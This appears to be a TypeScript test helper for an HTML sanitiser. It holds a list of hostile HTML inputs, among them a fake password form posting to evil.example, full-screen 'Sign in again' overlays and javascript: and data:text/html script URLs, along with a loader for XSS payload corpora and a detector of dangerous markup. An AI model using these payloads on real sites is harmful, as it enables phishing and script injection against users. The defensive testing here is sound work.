/**
 * What must never come out of the rich-HTML helpers, checked the same way in jsdom and in the
 * browser journeys. `findDangers` is sent to the browser as its source text, so it uses nothing
 * from outside its own body.
 */
import { readFileSync } from 'node:fs';
// Node's own URL: under jsdom the global one is the page's.
import { fileURLToPath, URL as FileUrl } from 'node:url';

/** Attributes that hold an address a browser would load or follow. */
export const URL_ATTRIBUTES = [
  'href',
  'src',
  'action',
  'formaction',
  'xlink:href',
  'data',
  'background',
  'poster',
  'lowsrc',
  'dynsrc',
  'srcset',
];

/** School HTML that tries to restyle the app, lay itself over it or ask for input. */
export const RESTYLE_CASES = [
  '<style>body{display:none}</style><p>styled</p>',
  '<svg><style>*{visibility:hidden}</style></svg>',
  '<link rel="stylesheet" href="https://evil.example/a.css"><p>linked</p>',
  '<form action="https://evil.example/login"><input name="password" type="password"><button>Sign in</button></form>',
  '<select><option>a</option></select><textarea>t</textarea><input type="checkbox">',
  '<dialog open><p>Your session has expired</p></dialog>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Sign in again</div>',
  '<div style="position: sticky; top: 0">stuck</div>',
  '<div style="POSITION:FIXED !important; color: red">loud</div>',
  '<div style="--p:fixed;position:var(--p)">variable</div>',
  '<div style="pos\\ition:fixed">escaped</div>',
  '<div style="position:fixed" class="x">cover</div><p style="color:red">kept</p>',
  '<div class="fixed inset-0 z-50 md:sticky !fixed [position:fixed]">classes</div>',
  '<math><mi style="position:fixed">m</mi></math>',
  '<iframe src="https://evil.example/frame" sandbox="allow-top-navigation allow-forms"></iframe>',
  `<img src="/a.png" data-image-sizes="${encodeURIComponent('[{"url":"javascript:alert(1)"}]')}">`,
  `<img src="/a.png" data-image-sizes="${encodeURIComponent('[{"url":"http://cdn.example/a.png"}]')}">`,
  '<video src="javascript:alert(1)"></video><video src="data:text/html,<script>alert(1)</script>"></video>',
];

const corpusDir = (): string =>
  process.env.XSS_CORPUS_DIR ?? fileURLToPath(new FileUrl('../e2e/fixtures/xss/', import.meta.url));

/** One of the XSS corpora (a list of payloads). */
export const xssCorpus = (name: 'owasp' | 'dompurify'): string[] =>
  JSON.parse(readFileSync(`${corpusDir()}xss-corpus-${name}.json`, 'utf8')) as string[];

/** A text with every character written as a "\uXXXX" escape. */
export const toEscapes = (text: string): string =>
  Array.from(text, (c) =>
    Array.from(c, (_, i) => `\\u${c.charCodeAt(i).toString(16).padStart(4, '0')}`).join(''),
  ).join('');

/** What is dangerous under `host`: script, handlers, script addresses, restyling and overlays. */
export function findDangers(host: Element, urlAttributes: string[]): string[] {
  const problems: string[] = [];
  // Kept apart from the sanitiser's own list: this is the judge, not a copy of the code.
  const forbidden = new Set(
    'script object embed applet base frame frameset style link form input button select textarea dialog'.split(
      ' ',
    ),
  );
  const view = host.ownerDocument.defaultView;
  for (const element of Array.from(host.querySelectorAll('*'))) {
    const tag = element.localName.toLowerCase();
    if (forbidden.has(tag)) problems.push(`<${tag}>`);
    if (tag === 'meta' && element.hasAttribute('http-equiv')) problems.push('<meta http-equiv>');
    if (tag === 'iframe') {
      if (!/^https?:\/\//i.test(element.getAttribute('src')?.trim() ?? ''))
        problems.push('non-web <iframe>');
      const sandbox = element.getAttribute('sandbox');
      if (sandbox === null) problems.push('unsandboxed <iframe>');
      else if (/allow-(top-navigation|forms|modals)/.test(sandbox))
        problems.push(`<iframe sandbox="${sandbox}">`);
    }
    const inline = (element as HTMLElement).style?.position ?? '';
    const computed = (element.isConnected && view?.getComputedStyle(element).position) || '';
    for (const position of [inline, computed]) {
      if (/fixed|sticky/i.test(position)) problems.push(`${tag} position ${position}`);
    }
    for (const name of Array.from(element.classList ?? [])) {
      if (/(^|:)!?(fixed|sticky)!?$|position:(fixed|sticky)/i.test(name))
        problems.push(`${tag}.${name}`);
    }
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      if (name.startsWith('on')) problems.push(`${tag}[${name}]`);
      if (name === 'srcdoc') problems.push(`${tag}[srcdoc]`);
      // eslint-disable-next-line no-control-regex -- browsers ignore control characters and blanks in schemes
      const value = attribute.value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      if (urlAttributes.includes(name) && /^(javascript|vbscript):|^data:text\/html/.test(value)) {
        problems.push(`${tag}[${name}=${value.slice(0, 30)}]`);
      }
    }
  }
  return problems;
}
